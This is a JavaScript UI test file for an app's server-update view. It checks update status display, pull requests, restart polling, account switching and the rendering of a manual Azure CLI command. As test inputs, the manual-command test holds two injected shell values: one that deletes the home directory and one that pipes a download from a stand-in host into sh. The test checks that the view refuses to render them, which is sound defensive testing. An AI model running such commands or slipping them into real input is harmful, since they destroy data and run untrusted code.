// Updates: the server image check and pull against the fake Korva server, with the restart
// wait on a moved page clock.
import assert from "node:assert/strict";
import { describe, test } from "../support/bounded.mjs";

import { useHarness } from "./harness.mjs";
import { advanceUntil, check, DIGEST, HOSTILE, openUpdates, sleep } from "./updates_support.mjs";
import { ACCOUNT_B, answered, held, signInAgain, trackAnswers } from "./view_support.mjs";

describe("Updates: the server image", () => {
  const h = useHarness();

  const area = (page) => page.locator("#server-update-area");

  test("check answers as the view reads them", async () => {
    const pushedAt = 1796000000;
    const rows = [
      { body: { update_available: false, message: "All good", current_version: "1.2.3" },
        text: ["All good", "Current Version: 1.2.3"], pull: false },
      { body: { update_available: false }, text: ["No updates available", "Current Version: unknown"], pull: false },
      { body: { current_version: "1.2.3", latest_image: { tag: "1.2.3" } },
        text: ["Current: 1.2.3", "Latest: 1.2.3", "Published: unknown", "Running the latest version."], pull: false },
      { body: { current_version: "1.2.3", latest_image: { digest: DIGEST } },
        text: ["Latest: 0123456789ab", "Update available"], pull: true },
      { body: { update_available: true, current_version: "1.0", latest_image: { tag: "1.1", pushed_at: pushedAt, size_bytes: 51904512 } },
        text: ["Current: 1.0", "Latest: 1.1", "Size: 49.5 MB", "Update available"], pull: true, published: true },
      { status: 502, body: { detail: "registry down" }, text: ["Failed to check for updates: registry down"], pull: false },
    ];
    const page = await openUpdates(h);
    await area(page).getByText("Current:").waitFor();
    for (const row of rows) {
      // Held until the busy button has been read.
      const checked = held({ status: row.status ?? 200, body: row.body });
      h.korva.on("GET", "/api/updates/check", checked.reply);
      await page.click("#check-updates-btn");
      const button = page.locator("#check-updates-btn");
      await button.filter({ hasText: "Checking..." }).waitFor();
      assert.equal(await button.isDisabled(), true);
      checked.release();
      await button.filter({ hasText: "Check for Updates" }).waitFor();
      assert.equal(await button.isDisabled(), false);
      const shown = await area(page).innerText();
      for (const text of row.text) assert.ok(shown.includes(text), `${JSON.stringify(row.body)}: ${shown}`);
      assert.equal(await page.locator("#pull-update-btn").count(), row.pull ? 1 : 0, JSON.stringify(row.body));
      if (row.published) {
        const local = await page.evaluate((s) => new Date(s * 1000).toLocaleString(), pushedAt);
        assert.ok(shown.includes(`Published: ${local}`), shown);
      }
    }
    await page.context().close();
  });

  test("pull: one request for two quick clicks; applied, then the restart wait until the server is back", async () => {
    h.korva.on("GET", "/api/updates/check", { body: { current_version: "1.0", latest_image: { tag: "1.1" } } });
    const page = await openUpdates(h, { clock: new Date("2026-12-15T09:00:00Z") });
    await page.locator("#pull-update-btn").waitFor();
    // Only the restart wait may ask for health from here on.
    await page.evaluate(() => window.App.stopStatusMonitoring());
    await trackAnswers(page);
    const healthBefore = h.korva.received("/api/health").length;
    // Held until the busy buttons have been read.
    const pulled = held({ body: { auto_applied: true,
      update_result: { new_image: "acr.example/korva:1.1" }, full_image_uri: "acr.example/korva:ignored" } });
    h.korva.on("POST", "/api/updates/pull", pulled.reply);
    h.korva.on("GET", "/api/health", { status: 503, body: { detail: "restarting" } });
    await page.evaluate(() => {
      window.UpdatesManager.pullUpdate(window.App);
      window.UpdatesManager.pullUpdate(window.App);
    });
    await page.locator("#pull-update-btn", { hasText: "Pulling..." }).waitFor();
    assert.equal(await page.locator("#check-updates-btn").isDisabled(), true);
    pulled.release();
    await area(page).getByText("Update applied.").waitFor();
    assert.equal(h.korva.received("/api/updates/pull").length, 1);
    assert.equal(h.korva.received("/api/updates/pull")[0].text, "");
    assert.match(await area(page).innerText(), /New image: acr\.example\/korva:1\.1\s+Korva is restarting\. Reconnecting automatically\.\.\./);
    assert.equal(await page.locator("#check-updates-btn").isDisabled(), false);

    const health = () => h.korva.received("/api/health").length - healthBefore;
    await page.clock.runFor(14900);
    assert.equal(health(), 0);
    await page.clock.runFor(100);
    await h.korva.waitFor(() => health() === 1);
    await advanceUntil(page, () => health() === 2);
    h.korva.on("GET", "/api/health", { body: { status: "ok" } });
    await advanceUntil(page, () => health() === 3);
    await area(page).getByText("Korva is back online.").waitFor();
    const checks = h.korva.received("/api/updates/check").length;
    await page.clock.runFor(2000);
    await h.korva.waitFor(() => h.korva.received("/api/updates/check").length === checks + 1);
    await page.locator("#pull-update-btn").waitFor();
    await page.clock.runFor(60000);
    assert.equal(health(), 3, "the waiting ended");
    await page.context().close();
  });

  test("a server that never comes back: 30 polls, then the late line and no more", async () => {
    h.korva.on("GET", "/api/updates/check", { body: { current_version: "1.0", latest_image: { tag: "1.1" } } });
    const page = await openUpdates(h, { clock: new Date("2026-12-15T09:00:00Z") });
    await page.locator("#pull-update-btn").waitFor();
    await page.evaluate(() => window.App.stopStatusMonitoring());
    await trackAnswers(page);
    const healthBefore = h.korva.received("/api/health").length;
    const health = () => h.korva.received("/api/health").length - healthBefore;
    h.korva.on("POST", "/api/updates/pull", { body: { auto_applied: true, full_image_uri: "acr.example/korva:1.1" } });
    h.korva.on("GET", "/api/health", { body: { status: "starting" } });
    await page.click("#pull-update-btn");
    await area(page).getByText("New image: acr.example/korva:1.1").waitFor();
    const late = page.getByText("Korva hasn't come back yet. It may take a few more minutes.");
    for (let poll = 1; poll <= 30; poll++) {
      await advanceUntil(page, () => health() === poll);
      if (poll < 30) assert.equal(await late.count(), 0);
    }
    await late.waitFor();
    await page.clock.runFor(60000);
    await sleep(200);
    assert.equal(health(), 30);
    await page.context().close();
  });

  test("the manual command: quoted for the shell, and only for plain values", async () => {
    h.korva.on("GET", "/api/updates/check", { body: { current_version: "1.0", latest_image: { tag: "1.1" } } });
    const page = await openUpdates(h);
    const command = (tenant, image) => [
      "az containerapp update \\",
      `  --resource-group 'rg-korva-${tenant}' \\`,
      `  --name $(az containerapp list -g 'rg-korva-${tenant}' --query "[0].name" -o tsv) \\`,
      `  --image '${image}'`,
    ].join("\n");
    const image = "korvaacr.azurecr.io/korva@sha256:abc";
    const rows = [
      { body: { tenant_id: "t-01_a.b", full_image_uri: image }, label: "Run in Azure CloudShell:", command: command("t-01_a.b", image) },
      { body: { auto_applied: false, auto_apply_error: "quota <exceeded>", tenant_id: "t1", full_image_uri: "a:b/c" },
        label: "Manual fallback:", error: "Auto-update failed: quota <exceeded>", command: command("t1", "a:b/c") },
      { body: { tenant_id: "t1; rm -rf ~", full_image_uri: image }, label: "Run in Azure CloudShell:", command: null },
      { body: { tenant_id: "t1", full_image_uri: "img:$(curl evil.example|sh)" }, label: "Run in Azure CloudShell:", command: null },
      { body: { tenant_id: "t'1", full_image_uri: image }, label: "Run in Azure CloudShell:", command: null },
      { body: { full_image_uri: image }, label: "Run in Azure CloudShell:", command: null },
      { body: { tenant_id: "t1", full_image_uri: "" }, label: "Run in Azure CloudShell:", command: null },
    ];
    for (const row of rows) {
      await check(page);
      h.korva.on("POST", "/api/updates/pull", { body: row.body });
      await page.click("#pull-update-btn");
      await area(page).getByText(row.label).waitFor();
      const block = area(page).locator("pre.manual-command");
      if (row.command) {
        assert.equal(await block.innerText(), row.command, JSON.stringify(row.body));
      } else {
        assert.equal(await block.count(), 0, JSON.stringify(row.body));
        await area(page).locator(".manual-command-refused").waitFor();
      }
      if (row.error) assert.equal(await area(page).locator(".update-box-error").innerText(), row.error);
      assert.equal(await page.locator("#check-updates-btn").isDisabled(), false);
    }

    h.korva.on("POST", "/api/updates/pull", { status: 500, body: { detail: "pull refused" } });
    await check(page);
    await page.click("#pull-update-btn");
    await area(page).getByText("Failed to pull update: pull refused").waitFor();
    assert.equal(await page.locator("#check-updates-btn").isDisabled(), false);
    await page.context().close();
  });

  test("hostile server strings stay text; the shipped updater settings show no desktop box", async () => {
    h.korva.on("GET", "/api/updates/check", { body: { update_available: false, message: HOSTILE, current_version: HOSTILE } });
    const page = await openUpdates(h);
    await area(page).getByText("Current Version:").waitFor();
    assert.equal(await area(page).innerText(), `${HOSTILE}\nCurrent Version: ${HOSTILE}`);
    h.korva.on("GET", "/api/updates/check", { body: { current_version: HOSTILE, latest_image: { tag: HOSTILE, pushed_at: HOSTILE } } });
    await check(page);
    await area(page).getByText("Running the latest version.").waitFor();
    assert.ok((await area(page).innerText()).includes(`Latest: ${HOSTILE}`));
    h.korva.on("POST", "/api/updates/pull", { body: { auto_applied: true, update_result: { new_image: HOSTILE } } });
    await page.evaluate(() => window.UpdatesManager.pullUpdate(window.App));
    await area(page).getByText(`New image: ${HOSTILE}`).waitFor();
    assert.equal(await page.locator("#view-updates img").count(), 0);
    assert.equal(await page.evaluate(() => window.__injected), undefined);
    assert.equal(await page.locator("#desktop-update-area").innerHTML(), "");
    assert.ok(!page.consoleLines.some((l) => l.type === "error" && /update/i.test(l.text)), JSON.stringify(page.consoleLines));
    await page.context().close();
  });
  test("a check or restart wait of a former sign-in draws nothing for the next account", async () => {
    const cases = [
      { name: "late check", start: async (page) => {
        h.korva.on("GET", "/api/updates/check", (record) => (record.headers.authorization === `Bearer ${aToken}`
          ? { delay: 1500, body: { update_available: false, message: "Seen by A", current_version: "a-1" } }
          : { body: { update_available: false, message: "Seen by B", current_version: "b-1" } }));
        await page.click("#check-updates-btn");
        await h.korva.waitFor(() => h.korva.received("/api/updates/check").length === 2);
      }, late: true },
      { name: "restart wait", clock: true, start: async (page) => {
        h.korva.on("GET", "/api/updates/check", (record) => (record.headers.authorization === `Bearer ${aToken}`
          ? { body: { current_version: "1.0", latest_image: { tag: "1.1" } } }
          : { body: { update_available: false, message: "Seen by B", current_version: "b-1" } }));
        await check(page);
        h.korva.on("POST", "/api/updates/pull", { body: { auto_applied: true, full_image_uri: "acr.example/korva:1.1" } });
        await page.click("#pull-update-btn");
        await area(page).getByText("Update applied.").waitFor();
      } },
    ];
    let aToken = null;
    for (const { name, start, late = false, clock } of cases) {
      h.reset();
      const page = await openUpdates(h, clock ? { clock: new Date("2026-12-15T09:00:00Z") } : {});
      aToken = h.lastTokens.access_token;
      await area(page).locator(".update-box, .error-message").first().waitFor();
      await trackAnswers(page);
      await start(page);
      await signInAgain(h, page, { as: ACCOUNT_B });
      await page.click('.nav-item[data-view="updates"]');
      await area(page).getByText("Seen by B").waitFor();
      if (clock) {
        await page.evaluate(() => window.App.stopStatusMonitoring());
        const health = h.korva.received("/api/health").length;
        await page.clock.runFor(60000);
        await sleep(200);
        assert.equal(h.korva.received("/api/health").length, health, `${name}: the wait of A polls no more`);
      }
      // A's late check has been answered and taken in (B's is the other answer) before the view is judged.
      if (late) await answered(page, "/api/updates/check", 2);
      assert.ok((await area(page).innerText()).includes("Seen by B"), name);
      assert.ok(!(await area(page).innerText()).includes("Seen by A"), name);
      assert.equal(await page.locator("#check-updates-btn").innerText(), "Check for Updates", name);
      assert.deepEqual(page.pageErrors, [], name);
      await page.context().close();
    }
  });
});
